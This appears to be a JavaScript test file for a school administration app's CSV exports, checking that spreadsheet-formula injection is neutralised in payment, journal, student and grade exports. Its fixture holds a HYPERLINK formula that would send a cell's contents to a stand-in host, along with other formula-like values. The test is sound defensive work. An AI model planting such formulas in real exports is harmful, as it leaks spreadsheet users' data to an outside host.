// Every page's CSV export goes through the one writer: a name, a reason or a journal text typed as
// a formula comes out as text, and the amounts stay numbers.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { csvText, parseCsv } from './csv.js';
import { csvRows, CSV_HEADER } from '../../finance/payments_logic.js';
import { journalCsvRows } from '../journal/journal_chain.js';
import { detailCsvRows } from '../journal/journal_detail.js';
import { exportRows } from '../../academics/students_logic.js';
import { classCsvRows } from '../../academics/grades_import_logic.js';

const FORMULA = '=HYPERLINK("http://x.example/?"&A1;"Cliquez")';
const makeDoc = () => ({
  school: { nom: 'École' },
  classes: [{ id: 'c1', lib: '6e A', niveau: 6 }],
  subjects: [{ id: 'm1', classId: 'c1', lib: 'Maths', coef: 2 }],
  students: [{ id: 's1', classId: 'c1', nom: '=1+2', prenoms: '@Awa', mat: '-M1', tel: '+223 70', statut: 'Nouveau' }],
  payments: [
    { id: 'p1', recu: 1, studentId: 's1', montant: 25000, date: '2026-10-01', motif: FORMULA, mode: '+Espèces' },
    { id: 'p2', recu: 2, studentId: 's1', montant: -3000, date: '2026-10-02', motif: 'Remboursement du reçu R00001', mode: 'Espèces', remb: true },
  ],
  grades: {},
  journal: [{ t: '2026-10-01T08:00:00.000Z', u: 'admin', a: 'Paiement', d: '-R00001 =1+2', r: 'OK', old: -2, nw: '@x' }],
});

// The cells a spreadsheet would read from the written text: no text cell begins a formula.
function cellsOf(text) {
  return parseCsv(text).flat();
}
const unsafe = (cell) => /^[=+\-@\t\r]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell);

test('the payments, journal, journal detail, students and class grade exports neutralise formulas', () => {
  const doc = makeDoc();
  for (const [what, text] of [
    ['paiements', csvText([CSV_HEADER, ...csvRows(doc)])],
    ['journal', csvText(journalCsvRows(doc.journal))],
    ['journal local', csvText(detailCsvRows(doc.journal, (t) => t), { quoteAll: true })],
    ['élèves', csvText(exportRows(doc, doc.students))],
    ['notes', csvText(classCsvRows(doc, doc.classes[0], 1).rows)],
  ]) {
    const cells = cellsOf(text);
    assert.deepEqual(cells.filter(unsafe), [], what);
    assert.ok(cells.some((c) => /^'[=+\-@]/.test(c)), `${what}: the formula is kept as text`);
  }
  const payments = cellsOf(csvText([CSV_HEADER, ...csvRows(doc)]));
  assert.ok(payments.includes("'" + FORMULA) && payments.includes("'+Espèces"));
  assert.ok(payments.includes('25000') && payments.includes('-3000'), 'amounts stay numbers, the refund negative');
  assert.ok(cellsOf(csvText(journalCsvRows(doc.journal))).includes('-2'));
  // The student export's own apostrophe is not doubled.
  assert.ok(cellsOf(csvText(exportRows(doc, doc.students))).includes("'=1+2"));
});
